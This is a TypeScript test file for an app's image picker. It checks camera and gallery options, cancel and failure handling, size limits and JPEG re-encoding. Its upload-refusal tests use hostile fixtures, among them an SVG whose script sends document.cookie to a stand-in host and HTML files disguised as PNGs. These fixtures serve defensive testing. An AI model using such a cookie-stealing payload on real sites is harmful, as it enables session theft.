import { afterEach, describe, expect, it, vi } from 'vitest';
import {
  CameraDirection,
  MediaType,
  MediaTypeSelection,
  type MediaResult,
} from '@capacitor/camera';
import {
  MAX_PHOTO_BYTES,
  NativeImagePicker,
  WebImagePicker,
  photoToSend,
  type CameraApi,
  type PhotoCodec,
} from './image_picker';

const JPEG_HEAD = [0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46];
const PNG_HEAD = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d];

const bytes = (head: number[], size = 64) => {
  const b = new Uint8Array(size);
  b.set(head);
  return b;
};
const jpegFile = (name = 'a.jpg', size?: number) =>
  new File([bytes(JPEG_HEAD, size)], name, { type: 'image/jpeg' });

/**
 * The browser's decoder and canvas as the tests see them: a file whose bytes are a picture
 * decodes, and its JPEG comes out at `encodedSize` of the file (a noisy photo shrinks little).
 */
function fakeCodec(encodedSize: (file: Blob) => number = () => 512): PhotoCodec & {
  reencode: ReturnType<typeof vi.fn>;
} {
  return {
    reencode: vi.fn(async (file: Blob) => {
      const head = new Uint8Array(await file.slice(0, 8).arrayBuffer());
      if (!(head[0] === 0xff || head[0] === 0x89)) throw new Error('InvalidStateError');
      return new Blob([bytes(JPEG_HEAD, encodedSize(file))], { type: 'image/jpeg' });
    }),
  };
}

/**
 * The uri and webPath differ on purpose: the picker hands out the first as path, and reads the
 * bytes through the second.
 */
const photo = (patch: Partial<MediaResult> = {}): MediaResult => ({
  type: MediaType.Photo,
  saved: false,
  uri: 'file:///data/user/0/app/cache/IMG_1.jpg',
  webPath: 'https://localhost/_capacitor_file_/data/user/0/app/cache/IMG_1.jpg',
  ...patch,
});

/**
 * An Error that also has a code, because the picker looks at the code first and at the message
 * after it.
 */
const rejection = (code: string, message: string) => Object.assign(new Error(message), { code });

/**
 * Wraps both calls in spies so that their options can be checked. Tests let the call they do not
 * expect reject with "unused", which would turn the outcome into failed and so show up.
 */
function camera(
  takePhoto: CameraApi['takePhoto'],
  chooseFromGallery: CameraApi['chooseFromGallery'],
) {
  return { takePhoto: vi.fn(takePhoto), chooseFromGallery: vi.fn(chooseFromGallery) };
}

describe('the device picker', () => {
  const taken = new Blob([bytes(JPEG_HEAD)], { type: 'image/jpeg' });
  const read = vi.fn(() => Promise.resolve(taken));
  const codec = fakeCodec();

  it('asks the camera for one photo at quality 20 from the rear camera', async () => {
    const cam = camera(
      () => Promise.resolve(photo()),
      () => Promise.reject(new Error('unused')),
    );
    const outcome = await new NativeImagePicker(cam, read, codec).pick('camera');
    expect(cam.takePhoto).toHaveBeenCalledWith(
      expect.objectContaining({
        quality: 20,
        cameraDirection: CameraDirection.Rear,
        saveToGallery: false,
      }),
    );
    expect(outcome).toEqual({
      kind: 'image',
      image: { path: photo().uri, webPath: photo().webPath, blob: expect.any(Blob) },
    });
    expect(read).toHaveBeenCalledWith(photo().webPath);
    expect(codec.reencode).toHaveBeenCalledWith(taken, 20);
  });

  it('asks the gallery for a single photo at quality 20', async () => {
    const cam = camera(
      () => Promise.reject(new Error('unused')),
      () => Promise.resolve({ results: [photo()] }),
    );
    const outcome = await new NativeImagePicker(cam, read, codec).pick('gallery');
    expect(cam.chooseFromGallery).toHaveBeenCalledWith(
      expect.objectContaining({
        quality: 20,
        allowMultipleSelection: false,
        mediaType: MediaTypeSelection.Photo,
      }),
    );
    expect(outcome.kind).toBe('image');
  });

  it.each([
    [
      'the camera dismissed',
      'camera',
      rejection('OS-PLUG-CAMR-0006', 'No picture taken'),
      'cancelled',
    ],
    [
      'the gallery dismissed',
      'gallery',
      rejection('OS-PLUG-CAMR-0020', 'Choose media cancelled'),
      'cancelled',
    ],
    [
      'an older plugin reporting the cancel in words',
      'gallery',
      new Error('User cancelled photos app'),
      'cancelled',
    ],
    [
      'the camera permission refused',
      'camera',
      rejection('OS-PLUG-CAMR-0003', 'Camera access denied'),
      'failed',
    ],
    [
      'no camera on the device',
      'camera',
      rejection('OS-PLUG-CAMR-0007', 'No camera available'),
      'failed',
    ],
    [
      'the gallery failing',
      'gallery',
      rejection('OS-PLUG-CAMR-0018', 'Failed to choose media'),
      'failed',
    ],
  ] as const)('tells %s apart', async (_what, source, error, kind) => {
    const cam = camera(
      () => Promise.reject(error),
      () => Promise.reject(error),
    );
    expect((await new NativeImagePicker(cam, read, codec).pick(source)).kind).toBe(kind);
  });

  it('counts a gallery that returns nothing as cancelled, and an unreadable photo as failed', async () => {
    const empty = camera(
      () => Promise.reject(new Error('unused')),
      () => Promise.resolve({ results: [] }),
    );
    expect((await new NativeImagePicker(empty, read, codec).pick('gallery')).kind).toBe(
      'cancelled',
    );
    const cam = camera(
      () => Promise.resolve(photo()),
      () => Promise.reject(new Error('unused')),
    );
    const unreadable = () => Promise.reject(new Error('gone'));
    expect((await new NativeImagePicker(cam, unreadable, codec).pick('camera')).kind).toBe(
      'failed',
    );
  });

  it('refuses a gallery file that is no picture, as the web does', async () => {
    const cam = camera(
      () => Promise.reject(new Error('unused')),
      () => Promise.resolve({ results: [photo({ webPath: 'https://localhost/x/page.png' })] }),
    );
    const page = new Blob(['<!doctype html><script>steal()</script>'], { type: 'image/png' });
    const outcome = await new NativeImagePicker(cam, () => Promise.resolve(page), codec).pick(
      'gallery',
    );
    expect(outcome.kind).toBe('refused');
  });
});

describe('the photo that is sent', () => {
  const MB = 1024 * 1024;
  const svg = new File(
    [
      '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.example/"+document.cookie)</script></svg>',
    ],
    'id.svg',
    { type: 'image/svg+xml' },
  );
  const html = new File(['<!DOCTYPE html><html><script>steal()</script></html>'], 'id.png', {
    type: 'image/png',
  });
  const png = new File([bytes(PNG_HEAD)], 'id.png', { type: 'image/png' });
  const large = new File([bytes(PNG_HEAD, 26 * MB)], 'scan.png', { type: 'image/png' });

  it.each([
    ['a JPEG', jpegFile('id.jpg'), () => 512, 512],
    ['a PNG, as JPEG', png, () => 512, 512],
    ['an SVG carrying script', svg, () => 512, null],
    ['a web page named .png', html, () => 512, null],
    ['26 MB that stay 13 MB as JPEG', large, (f: Blob) => f.size / 2, null],
    ['26 MB that shrink to 3 MB', large, () => 3 * MB, 3 * MB],
    ['a photo of exactly 10 MB as JPEG', jpegFile(), () => MAX_PHOTO_BYTES, MAX_PHOTO_BYTES],
    ['one byte more', jpegFile(), () => MAX_PHOTO_BYTES + 1, null],
  ] as const)('%s', async (_what, file, encodedSize, sentBytes) => {
    const codec = fakeCodec(encodedSize);
    const checked = await photoToSend(file, codec);
    if (sentBytes === null) {
      expect(checked).toEqual({ refused: expect.any(String) });
      return;
    }
    expect(codec.reencode).toHaveBeenCalledWith(file, 20);
    expect('photo' in checked && [checked.photo.type, checked.photo.size]).toEqual([
      'image/jpeg',
      sentBytes,
    ]);
  });

  it.each([
    ['the decoder fails', () => Promise.reject(new Error('InvalidStateError'))],
    ['the canvas gives nothing', () => Promise.resolve(null)],
    ['the canvas gives an empty file', () => Promise.resolve(new Blob([], { type: 'image/jpeg' }))],
    // A canvas that cannot write JPEG writes PNG instead.
    [
      'the canvas writes PNG',
      () => Promise.resolve(new Blob([bytes(PNG_HEAD)], { type: 'image/png' })),
    ],
  ])('refuses a picture when %s', async (_what, reencode) => {
    expect(await photoToSend(png, { reencode })).toEqual({ refused: expect.any(String) });
  });
});

describe('the web picker', () => {
  // Inputs of choosers that never settled stay in the document, and chooser() takes the first
  // match, so a leftover would be found by the next test.
  afterEach(() => {
    vi.restoreAllMocks();
    document.querySelectorAll('input[type=file]').forEach((i) => i.remove());
  });

  const chooser = () => document.querySelector<HTMLInputElement>('input[type=file]')!;
  // The files property is defined on the element itself because its normal setter does not take a
  // plain array. The change event then runs the picker's listener as a real choice would.
  const choose = (input: HTMLInputElement, files: File[]) => {
    Object.defineProperty(input, 'files', { value: files });
    input.dispatchEvent(new Event('change'));
  };

  it.each([
    ['camera', 'environment'],
    ['gallery', null],
  ] as const)('opens an image chooser for the %s', (source, capture) => {
    // With click silenced no chooser opens. pick adds the input and clicks it before it returns,
    // so the input can be inspected at once; the promise stays pending and is not awaited.
    const click = vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined);
    void new WebImagePicker().pick(source);
    expect(chooser().accept).toBe('image/*');
    expect(chooser().getAttribute('capture')).toBe(capture);
    expect(chooser().multiple).toBe(false);
    expect(click).toHaveBeenCalledOnce();
  });

  it('yields the chosen file, re-encoded, with an address to show it from', async () => {
    vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined);
    const codec = fakeCodec(() => 100);
    const objectUrl = vi.fn(() => 'blob:preview-1');
    const picking = new WebImagePicker({ codec, objectUrl }).pick('gallery');
    const file = new File([bytes(PNG_HEAD, 4000)], 'receipt.png', { type: 'image/png' });
    choose(chooser(), [file]);
    const outcome = await picking;
    expect(outcome).toEqual({
      kind: 'image',
      image: { path: 'receipt.png', webPath: 'blob:preview-1', blob: expect.any(Blob) },
    });
    const sent = outcome.kind === 'image' ? outcome.image.blob : null;
    expect([sent?.type, sent?.size]).toEqual(['image/jpeg', 100]);
    expect(objectUrl).toHaveBeenCalledWith(sent);
    expect(codec.reencode).toHaveBeenCalledWith(file, 20);
    expect(document.querySelector('input[type=file]')).toBeNull();
  });

  // Two routes to the same outcome: the cancel event itself, and a change event whose file list is
  // empty.
  it.each([
    ['closing the chooser', (i: HTMLInputElement) => i.dispatchEvent(new Event('cancel'))],
    ['a change without a file', (i: HTMLInputElement) => choose(i, [])],
  ])('counts %s as cancelled', async (_what, act) => {
    vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined);
    const picking = new WebImagePicker().pick('camera');
    act(chooser());
    expect(await picking).toEqual({ kind: 'cancelled' });
  });

  it('settles a chooser the browser never reported on when another opens', async () => {
    vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined);
    const picker = new WebImagePicker({ codec: fakeCodec(), objectUrl: () => 'blob:x' });
    const first = picker.pick('gallery');
    const second = picker.pick('gallery');
    expect(await first).toEqual({ kind: 'cancelled' });
    choose(chooser(), [jpegFile()]);
    expect((await second).kind).toBe('image');
  });

  it('refuses a chosen file that says it is not an image', async () => {
    vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined);
    const codec = fakeCodec();
    const picking = new WebImagePicker({ codec }).pick('gallery');
    choose(chooser(), [new File(['%PDF'], 'statement.pdf', { type: 'application/pdf' })]);
    expect((await picking).kind).toBe('refused');
    expect(codec.reencode).not.toHaveBeenCalled();
  });

  it.each([
    [
      'an SVG carrying script',
      new File(['<svg><script>x()</script></svg>'], 'a.svg', { type: 'image/svg+xml' }),
    ],
    ['a picture the browser cannot decode', jpegFile()],
  ])('refuses %s and keeps nothing of it', async (_what, file) => {
    vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined);
    const objectUrl = vi.fn(() => 'blob:x');
    const codec = { reencode: () => Promise.reject(new Error('InvalidStateError')) };
    const picking = new WebImagePicker({ codec, objectUrl }).pick('gallery');
    choose(chooser(), [file]);
    expect((await picking).kind).toBe('refused');
    expect(objectUrl).not.toHaveBeenCalled();
    expect(document.querySelector('input[type=file]')).toBeNull();
  });
});
